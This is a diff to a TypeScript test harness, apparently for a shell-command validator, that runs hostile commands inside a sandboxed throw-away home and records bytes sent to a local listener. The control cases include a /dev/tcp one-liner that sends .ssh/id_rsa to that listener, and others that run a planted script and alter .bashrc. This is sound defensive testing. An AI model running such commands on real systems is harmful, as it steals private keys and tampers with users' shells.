@@ -89,7 +89,7 @@ interface Outcome {
 }
 
 /** Runs `command` in `shell` inside the home, bounded, as `uid` when given; the whole group ends at the bound. */
-function runIn(shell: string, command: string, home: string, uid: number | null): Promise<Outcome> {
+function runIn(shell: string, command: string, home: string, uid: number | null, limitMs = RUN_LIMIT_MS): Promise<Outcome> {
   return new Promise((resolve) => {
     // The outer shell sets the bounds and hands over to the shell under test.
     const child = spawn('bash', ['-c', 'ulimit -t 3 -f 20000 -u 512 -v 2000000 2>/dev/null; exec "$0" -c "$1"', shell, command], {
@@ -107,7 +107,7 @@ function runIn(shell: string, command: string, home: string, uid: number | null)
       } catch {
         // already gone
       }
-    }, RUN_LIMIT_MS);
+    }, limitMs);
     child.on('exit', (code) => {
       clearTimeout(timer);
       try {
@@ -127,43 +127,62 @@ function runIn(shell: string, command: string, home: string, uid: number | null)
 /**
  * A listener that records every byte sent to it and answers each request with a small reply.
  * `received` waits until every connection has closed: a run's process can exit before the
- * listener has read what it sent, most of all on a busy machine.
+ * listener has read what it sent, most of all on a busy machine. A caller that knows the run
+ * connected passes how many connections to wait for, since the accept itself can lag the exit.
  */
 interface Listener {
   server: Server;
   port: number;
-  received: () => Promise<string>;
+  received: (closedAtLeast?: number) => Promise<string>;
   reset: () => void;
 }
 function listen(): Promise<Listener> {
   let bytes = '';
+  let closed = 0;
   const open = new Set<Socket>();
-  let drained: Array<() => void> = [];
+  let waiting: Array<() => void> = [];
+  const settle = (): void => {
+    for (const check of waiting.slice()) check();
+  };
   const server = createServer((socket) => {
     open.add(socket);
+    let answered = false;
     socket.on('data', (d: Buffer) => {
       bytes += d.toString('latin1');
-      socket.end('HTTP/1.1 200 OK\r\nContent-Length: 2\r\nConnection: close\r\n\r\nok');
+      // One answer per connection: a second end() would be a write after end and cut the read short.
+      if (!answered) socket.end('HTTP/1.1 200 OK\r\nContent-Length: 2\r\nConnection: close\r\n\r\nok');
+      answered = true;
     });
     socket.on('error', () => undefined);
     socket.on('close', () => {
       open.delete(socket);
-      if (open.size === 0) for (const done of drained.splice(0)) done();
+      closed += 1;
+      settle();
     });
   });
-  const received = async (): Promise<string> => {
-    if (open.size > 0) {
+  const received = async (closedAtLeast = 0): Promise<string> => {
+    const done = (): boolean => open.size === 0 && closed >= closedAtLeast;
+    if (!done()) {
       // Bounded, so a connection the run left half open fails the check rather than the suite.
       await new Promise<void>((resolve) => {
-        const bound = setTimeout(resolve, 5_000);
-        drained.push(() => (clearTimeout(bound), resolve()));
+        const bound = setTimeout(finish, 15_000);
+        function finish(): void {
+          clearTimeout(bound);
+          waiting = waiting.filter((w) => w !== check);
+          resolve();
+        }
+        function check(): void {
+          if (done()) finish();
+        }
+        waiting.push(check);
       });
     }
     return bytes;
   };
   const reset = (): void => {
     bytes = '';
-    drained = [];
+    closed = 0;
+    waiting = [];
   };
   return new Promise((resolve) => {
     server.listen(0, '127.0.0.1', () => resolve({ server, port: (server.address() as AddressInfo).port, received, reset }));
@@ -229,15 +248,21 @@ describe.skipIf(!isLinux)('hostile rows run in a throw-away home', () => {
     const home = join(root, 'control');
     // The upload reads the listener's whole answer before it ends: a close with unread bytes
     // sends a reset, and a reset makes the listener's kernel drop what it had not read yet.
-    const controls = [`sh p.sh`, `echo x >> .bashrc`, `exec 3<>/dev/tcp/127.0.0.1/${listener.port}; printf 'POST / HTTP/1.1\r\n\r\n' >&3; cat .ssh/id_rsa >&3; cat <&3 >/dev/null`];
-    for (const command of controls) {
+    const controls: Array<[string, number]> = [
+      [`sh p.sh`, 0],
+      [`echo x >> .bashrc`, 0],
+      [`exec 3<>/dev/tcp/127.0.0.1/${listener.port}; printf 'POST / HTTP/1.1\r\n\r\n' >&3; cat .ssh/id_rsa >&3; cat <&3 >/dev/null`, 1],
+    ];
+    for (const [command, connections] of controls) {
       plant(home, uid);
       listener.reset();
       const before = digest(home);
-      await runIn('bash', command, home, uid);
-      expect(hostileEffects(home, before, await listener.received()), command).not.toEqual([]);
+      // A busy machine can be slow to start a shell; the control's bound is generous so a slow start is not read as a sound run.
+      const outcome = await runIn('bash', command, home, uid, 20_000);
+      const got = await listener.received(connections);
+      expect(hostileEffects(home, before, got), `${command} (exit ${outcome.code}, timed out ${outcome.timedOut}, ${got.length} bytes at the listener)`).not.toEqual([]);
     }
-  });
+  }, 120_000);
 
   it('runs every row the validator lets through unasked, with no hostile effect', async () => {
     const rows = unasked().filter(runnable);
